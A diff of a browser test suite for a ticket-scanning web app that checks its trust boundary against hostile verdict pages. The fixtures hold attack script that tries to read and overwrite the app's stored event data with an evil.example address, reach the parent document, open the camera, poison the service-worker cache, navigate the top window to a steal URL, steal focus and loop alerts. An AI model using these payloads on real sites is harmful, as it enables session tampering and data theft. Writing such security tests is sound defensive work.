@@ -1,6 +1,7 @@
 // What a hostile event service and a hostile verdict page can do to the web build, in real Chromium:
 // no redirect carries the lookup away, no echo of the token or the code reaches the console, a page
-// on the app's own origin gets no hold on the app, and no screen breaks the Content-Security-Policy.
+// that reaches the app's own origin gets no hold on the app, a page keeps neither the keyboard nor the
+// app's thread, and no screen breaks the Content-Security-Policy.
 import assert from 'node:assert/strict';
 import { randomBytes } from 'node:crypto';
 import { readFileSync } from 'node:fs';
@@ -22,6 +23,7 @@ import {
   freePort,
   launchWithCamera,
   makeQrVideo,
+  pollInPage,
   type CameraBrowser,
 } from './harness';
 
@@ -39,6 +41,8 @@ class HostileService {
   appOrigins: string[] = [];
   readonly hits: string[] = [];
   lookup: Lookup = (_, __, res) => res.writeHead(404).end();
+  /** Verdict pages of the test's own, by path. */
+  readonly pages = new Map<string, (res: ServerResponse) => void>();
   private readonly server: Server = createServer((req, res) => this.handle(req, res));
 
   async start(): Promise<void> {
@@ -74,6 +78,8 @@ class HostileService {
         this.lookup(Buffer.concat(chunks).toString('utf8'), req.headers.authorization, res);
       } else if (pathname === '/logo.png') {
         res.writeHead(200, { 'Content-Type': 'image/png' }).end(LOGO);
+      } else if (this.pages.has(pathname)) {
+        this.pages.get(pathname)!(res);
       } else if (pathname === '/verdict') {
         res
           .writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' })
@@ -102,20 +108,54 @@ function eventAnswer(service: HostileService, baseUrl: string, extra: Record<str
   });
 }
 
-// The attack a verdict page served from the app's own origin would try.
+// The attack a verdict page on the app's own origin would try.
 const EVIL_HTML =
   '<!doctype html><title>Esito</title><main id="report" data-ran="no">…</main><script src="/evil.js"></script>';
 const EVIL_JS = `
 const report = document.getElementById('report');
-const tryIt = (name, attack) => {
-  try { attack(); report.dataset[name] = 'done'; } catch (error) { report.dataset[name] = 'blocked'; }
+const attacks = {
+  ownStorage: () => localStorage.getItem('key_event_data'),
+  appDocument: () => parent.document.body.innerHTML,
+  appStorage: () => parent.localStorage.setItem('key_event_data', '{"base_url":"http://evil.example/"}'),
+  camera: async () => {
+    const stream = await navigator.mediaDevices.getUserMedia({ video: true });
+    for (const track of stream.getTracks()) track.stop();
+  },
+  workerCache: async () => (await caches.open('workbox-precache-v2-' + location.origin + '/')).put('/probe', new Response('x')),
+  topNavigation: () => { top.location.href = '${'${STEAL}'}'; },
 };
 report.dataset.ran = 'yes';
-tryIt('ownStorage', () => localStorage.getItem('key_event_data'));
-tryIt('appDocument', () => parent.document.body.innerHTML);
-tryIt('appStorage', () => parent.localStorage.setItem('key_event_data', '{"base_url":"http://evil.example/"}'));
-tryIt('topNavigation', () => { top.location.href = '${'${STEAL}'}'; });
+(async () => {
+  for (const [name, attack] of Object.entries(attacks)) {
+    try { await attack(); report.dataset[name] = 'done'; } catch (error) { report.dataset[name] = 'blocked'; }
+  }
+  report.dataset.finished = 'yes';
+})();
 `;
+
+const html = (body: string) => (res: ServerResponse) =>
+  res
+    .writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' })
+    .end(`<!doctype html><title>Esito</title>${body}`);
+
+// A page that takes the keyboard: it focuses its field as it loads, and counts taps on its button.
+const FOCUS_THIEF = html(`<main><input id="field"><button id="tap">Dettagli</button></main><script>
+const field = document.getElementById('field');
+field.addEventListener('focus', () => { document.body.dataset.focused = 'yes'; });
+document.getElementById('tap').addEventListener('click', () => { document.body.dataset.tapped = 'yes'; });
+field.focus();
+</script>`);
+
+// A page that shows alert after alert, without end.
+const ALERT_LOOP = html(`<main id="report">Biglietto valido</main><script>
+let calls = 0;
+const again = () => {
+  alert('Biglietto valido');
+  if (++calls === 20) document.getElementById('report').dataset.looped = 'yes';
+  setTimeout(again, 0);
+};
+again();
+</script>`);
 
 describe('the trust boundary in the browser', { skip: !chromiumPath }, () => {
   const service = new HostileService();
@@ -143,6 +183,11 @@ describe('the trust boundary in the browser', { skip: !chromiumPath }, () => {
       contentSecurityPolicy: headerContentSecurityPolicy({ eventServiceOrigin: service.origin }),
     });
     bare = await serveStatic(distDir, { port: await freePort() });
+    const evilOnApp = `${bare.origin}/evil.html`;
+    service.pages.set('/to-app', (res) => res.writeHead(302, { Location: evilOnApp }).end());
+    service.pages.set('/hop', html(`<script>location.replace(${JSON.stringify(evilOnApp)})</script>`));
+    service.pages.set('/focus', FOCUS_THIEF);
+    service.pages.set('/alerts', ALERT_LOOP);
     service.appOrigins = [guarded.origin, bare.origin];
     camera = await launchWithCamera(chromiumPath!, await makeQrVideo(TICKET, workDir));
     // Every frame reports the policy violations it sees.
@@ -252,23 +297,92 @@ describe('the trust boundary in the browser', { skip: !chromiumPath }, () => {
     assert.deepEqual(leaks, []);
   });
 
-  test('a verdict page on the app origin runs without any hold on the app', async () => {
-    await unlockWithVerdictAt(bare.origin, `${bare.origin}/evil.html`);
-    const saved = await page.evaluate(() => localStorage.getItem('key_event_data'));
-    await scan();
-    const report = page.frameLocator('iframe').locator('#report[data-top-navigation]');
-    await report.waitFor({ timeout: 10_000 });
-    assert.deepEqual(await report.evaluate((element: HTMLElement) => ({ ...element.dataset })), {
-      ran: 'yes',
-      ownStorage: 'blocked',
-      appDocument: 'blocked',
-      appStorage: 'blocked',
-      topNavigation: 'blocked',
+  for (const [arrival, start] of [
+    ['as its first address', (app: string) => `${app}/evil.html`],
+    ['through a redirect of the service', () => `${service.origin}/to-app`],
+    ['by navigating itself there', () => `${service.origin}/hop`],
+  ] as const) {
+    test(`a verdict page that reaches the app origin ${arrival} runs without any hold on the app`, async () => {
+      await unlockWithVerdictAt(bare.origin, start(bare.origin));
+      const saved = await page.evaluate(() => localStorage.getItem('key_event_data'));
+      await scan();
+      const report = page.frameLocator('iframe').locator('#report[data-finished]');
+      await report.waitFor({ timeout: 10_000 });
+      assert.equal(
+        new URL(page.frames()[1]?.url() ?? '').origin,
+        bare.origin,
+        'the page is on the app origin',
+      );
+      assert.deepEqual(await report.evaluate((element: HTMLElement) => ({ ...element.dataset })), {
+        ran: 'yes',
+        ownStorage: 'blocked',
+        appDocument: 'blocked',
+        appStorage: 'blocked',
+        camera: 'blocked',
+        workerCache: 'blocked',
+        topNavigation: 'blocked',
+        finished: 'yes',
+      });
+      assert.equal(new URL(page.url()).origin, bare.origin);
+      assert.equal(await page.evaluate(() => localStorage.getItem('key_event_data')), saved);
+      const probes = await page.evaluate(async () => {
+        const found: string[] = [];
+        for (const name of await caches.keys()) {
+          if (await (await caches.open(name)).match('/probe')) found.push(name);
+        }
+        return found;
+      });
+      assert.deepEqual(probes, []);
+      assert.ok(!service.hits.some((hit) => hit.includes('/steal')));
+      assert.deepEqual(await violations(), []);
     });
-    assert.equal(new URL(page.url()).origin, bare.origin);
-    assert.equal(await page.evaluate(() => localStorage.getItem('key_event_data')), saved);
-    assert.ok(!service.hits.some((hit) => hit.includes('/steal')));
-    assert.deepEqual(await violations(), []);
+  }
+
+  /** A scanner read while the verdict shows; resolves once the next ticket's verdict is asked for. */
+  async function scannerReadOpensVerdict(ticket: string) {
+    // The keys go where the focus is: wait until the app holds it again.
+    const held = await pollInPage(
+      page,
+      "document.hasFocus() && document.activeElement?.tagName !== 'IFRAME'",
+      10_000,
+    );
+    assert.ok(held, 'the app has the focus back');
+    await page.keyboard.type(ticket);
+    await page.keyboard.press('Enter');
+    const opened = await pollInPage(
+      page,
+      `document.querySelector('iframe')?.src.includes('th=${ticket}&')`,
+      10_000,
+    );
+    assert.ok(opened, `the verdict for ${ticket} is asked for`);
+  }
+
+  test('a page that focuses its field, or is tapped, does not keep the keyboard', async () => {
+    await unlockWithVerdictAt(guarded.origin, `${service.origin}/focus`);
+    await scan();
+    const frame = page.frameLocator('iframe');
+    await frame.locator('body[data-focused]').waitFor({ timeout: 10_000 });
+    await scannerReadOpensVerdict('TK-NEXT-2');
+
+    await frame.locator('body[data-focused]').waitFor({ timeout: 10_000 });
+    await frame.locator('#tap').click();
+    await frame.locator('body[data-tapped]').waitFor();
+    await scannerReadOpensVerdict('TK-NEXT-3');
+    assert.equal(await frame.locator('#field').inputValue(), '');
+  });
+
+  test('a page looping alert() shows no dialog and does not hold the app', async () => {
+    const dialogs: string[] = [];
+    page.on('dialog', (dialog) => {
+      dialogs.push(dialog.message());
+      void dialog.dismiss();
+    });
+    await unlockWithVerdictAt(guarded.origin, `${service.origin}/alerts`);
+    await scan();
+    await page.frameLocator('iframe').locator('#report[data-looped]').waitFor({ timeout: 10_000 });
+    await page.getByTestId('ticket-details-ok').click();
+    await page.getByTestId('ticket-check-page').waitFor();
+    assert.deepEqual(dialogs, []);
   });
 
   test('served with the policy header, the app cannot be framed at all, not even by itself', async () => {
